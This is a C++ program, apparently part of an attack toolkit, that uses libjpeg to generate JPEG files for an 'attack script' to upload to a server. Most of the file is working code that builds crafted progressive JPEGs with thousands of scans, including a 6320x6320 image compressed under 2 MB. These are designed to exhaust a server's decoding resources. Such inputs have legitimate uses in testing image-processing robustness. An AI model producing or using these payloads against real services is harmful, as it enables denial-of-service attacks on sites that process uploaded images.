// Writes the pictures the attack script uploads into a folder: a small plain one, progressive ones
// with as many scans as the server takes, and crafted ones with a scan for every bit of every
// coefficient (2,090 scans), small and 6320x6320 (under 2 MB, as they compress to almost nothing).
// Usage: attack_jpegs DIR
#include <cstddef>
#include <cstdio>
#include <string>
#include <vector>

#include <jpeglib.h>  // after <cstdio>: it uses FILE and size_t without including them

namespace {

enum class Scans { plain, as_many_as_taken, every_bit };

bool write_jpeg(const std::string& path, int width, int height, Scans scans) {
    std::FILE* file = std::fopen(path.c_str(), "wb");
    if (!file) return false;
    jpeg_compress_struct info;
    jpeg_error_mgr errors;
    info.err = jpeg_std_error(&errors);
    jpeg_create_compress(&info);
    jpeg_stdio_dest(&info, file);
    info.image_width = static_cast<JDIMENSION>(width);
    info.image_height = static_cast<JDIMENSION>(height);
    info.input_components = 3;
    info.in_color_space = JCS_RGB;
    jpeg_set_defaults(&info);
    std::vector<jpeg_scan_info> script;
    if (scans == Scans::as_many_as_taken) {
        // 64 scans, each over the whole picture: the DC bits one by one, then single coefficients.
        script.push_back(jpeg_scan_info{3, {0, 1, 2, 0}, 0, 0, 0, 9});
        for (int bit = 8; bit >= 0; --bit) script.push_back(jpeg_scan_info{3, {0, 1, 2, 0}, 0, 0, bit + 1, bit});
        for (int component = 0; component < 3; ++component)
            for (int k = 1; k <= 18; ++k) script.push_back(jpeg_scan_info{1, {component, 0, 0, 0}, k, k, 0, 0});
    }
    if (scans == Scans::every_bit) {
        const int top = 10;
        script.push_back(jpeg_scan_info{3, {0, 1, 2, 0}, 0, 0, 0, top});
        for (int bit = top - 1; bit >= 0; --bit) script.push_back(jpeg_scan_info{3, {0, 1, 2, 0}, 0, 0, bit + 1, bit});
        for (int component = 0; component < 3; ++component)
            for (int k = 1; k < 64; ++k) {
                script.push_back(jpeg_scan_info{1, {component, 0, 0, 0}, k, k, 0, top});
                for (int bit = top - 1; bit >= 0; --bit)
                    script.push_back(jpeg_scan_info{1, {component, 0, 0, 0}, k, k, bit + 1, bit});
            }
    }
    if (!script.empty()) {
        info.scan_info = script.data();
        info.num_scans = static_cast<int>(script.size());
    }
    jpeg_set_quality(&info, 50, TRUE);
    jpeg_start_compress(&info, TRUE);
    std::vector<unsigned char> row(static_cast<size_t>(width) * 3);
    while (info.next_scanline < info.image_height) {
        for (int x = 0; x < width; ++x) {
            row[static_cast<size_t>(x) * 3] = static_cast<unsigned char>(x);
            row[static_cast<size_t>(x) * 3 + 1] = static_cast<unsigned char>(info.next_scanline);
            row[static_cast<size_t>(x) * 3 + 2] = 128;
        }
        JSAMPROW pointer = row.data();
        jpeg_write_scanlines(&info, &pointer, 1);
    }
    jpeg_finish_compress(&info);
    jpeg_destroy_compress(&info);
    return std::fclose(file) == 0;
}

}  // namespace

int main(int argc, char** argv) {
    if (argc != 2) {
        std::fprintf(stderr, "usage: attack_jpegs DIR\n");
        return 2;
    }
    const std::string dir = argv[1];
    const bool written = write_jpeg(dir + "/small.jpg", 64, 64, Scans::plain) &&
                         write_jpeg(dir + "/scans64_2048.jpg", 2048, 2048, Scans::as_many_as_taken) &&
                         write_jpeg(dir + "/bits_1000.jpg", 1000, 1000, Scans::every_bit) &&
                         write_jpeg(dir + "/bits_6320.jpg", 6320, 6320, Scans::every_bit);
    if (!written) std::fprintf(stderr, "attack_jpegs: could not write into %s\n", dir.c_str());
    return written ? 0 : 1;
}
